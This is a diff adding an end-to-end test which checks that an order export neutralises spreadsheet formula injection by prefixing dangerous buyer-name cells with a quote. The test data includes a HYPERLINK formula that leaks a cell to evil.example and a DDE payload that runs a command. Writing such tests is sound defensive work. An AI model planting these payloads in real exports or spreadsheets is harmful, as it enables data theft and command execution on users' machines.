@@ -122,6 +122,26 @@ test('a message whose link is a script address leads nowhere dangerous', async (
   expect(dialogs).toEqual([])
 })
 
+test('the order export writes formulas and markup as plain text cells', async ({ page }, info) => {
+  test.skip(isPhone(info), 'the export is a desktop screen')
+  await gotoAs(page, 'ent01', '/e/orders', { entry: 'pc' })
+  const buyers = ['=HYPERLINK("http://evil.example/?"&A1,"点击查看")', '+1+cmd|\' /C calc\'!A0', '-2+3', '@SUM(A1:A9)', '\t=1+1', HOSTILE.img]
+  await page.evaluate((list) => {
+    const s = (window as unknown as { __QVA__: { store: { state: { orders: { enterpriseId: string; buyer: string }[] } } } }).__QVA__.store.state
+    s.orders.filter((o) => o.enterpriseId === 'e1').forEach((o, i) => (o.buyer = list[i % list.length]))
+  }, buyers)
+  const download = page.waitForEvent('download')
+  await page.locator('[data-test="export"]').click()
+  const file = await (await download).createReadStream()
+  const chunks: Buffer[] = []
+  for await (const c of file) chunks.push(c as Buffer)
+  const csv = Buffer.concat(chunks).toString('utf8').replace(/^\uFEFF/, '')
+  const cells = csv.split('\n').slice(1).map((line) => line.match(/^"[^"]*","((?:[^"]|"")*)"/)?.[1].replaceAll('""', '"') ?? line)
+  for (const b of buyers.slice(0, 5)) expect(cells).toContain(`'${b}`)
+  expect(cells).toContain(HOSTILE.img)
+  expect(cells.every((c) => !/^[=+\-@\t\r]/.test(c))).toBe(true)
+})
+
 test.describe('hostile text from the back end', () => {
   /** Answer a list with the real rows, their text fields replaced by hostile ones. */
   const poisonRows = (fields: Record<string, string>) => async (route: Route) => {
